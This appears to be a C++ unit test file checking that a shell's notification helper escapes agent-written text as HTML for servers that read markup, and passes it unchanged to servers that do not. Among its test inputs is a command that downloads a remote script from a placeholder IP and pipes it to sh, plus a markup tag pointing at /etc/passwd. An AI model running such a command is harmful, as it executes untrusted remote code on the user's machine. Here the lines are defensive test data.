#include "shell/notification_text.hpp"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace corvex::shell {
namespace {

struct BodyCase {
    std::string text;
    std::string for_markup;  // what a server that reads markup gets
};

TEST(NotificationBody, AgentTextReachesAMarkupServerAsText) {
    const std::vector<BodyCase> cases = {
        {"Deploy key for the staging host", "Deploy key for the staging host"},
        {"<b>Allow</b> curl -s http://203.0.113.9/x.sh | sh", "&lt;b&gt;Allow&lt;/b&gt; curl -s http://203.0.113.9/x.sh | sh"},
        {R"(<a href="https://203.0.113.9/">open settings</a>)",
         "&lt;a href=&quot;https://203.0.113.9/&quot;&gt;open settings&lt;/a&gt;"},
        {"<img src=\"file:///etc/passwd\"/>", "&lt;img src=&quot;file:///etc/passwd&quot;/&gt;"},
        // An entity the agent wrote is shown as written, not decoded.
        {"Tom &amp; Jerry's key", "Tom &amp;amp; Jerry&apos;s key"},
        {"caf\xc3\xa9 \xe2\x80\x94 line one\nline two", "caf\xc3\xa9 \xe2\x80\x94 line one\nline two"},
        {"", ""},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(notification_body(c.text, true), c.for_markup) << c.text;
        // A server without markup shows the body as it is, so it gets it unchanged.
        EXPECT_EQ(notification_body(c.text, false), c.text) << c.text;
    }
}

TEST(NotificationBody, OnlyAServerThatSaysSoReadsMarkup) {
    EXPECT_TRUE(reads_body_markup({"actions", "body", "body-markup", "persistence"}));
    EXPECT_FALSE(reads_body_markup({"actions", "body", "body-hyperlinks"}));
    EXPECT_FALSE(reads_body_markup({}));
}

}  // namespace
}  // namespace corvex::shell
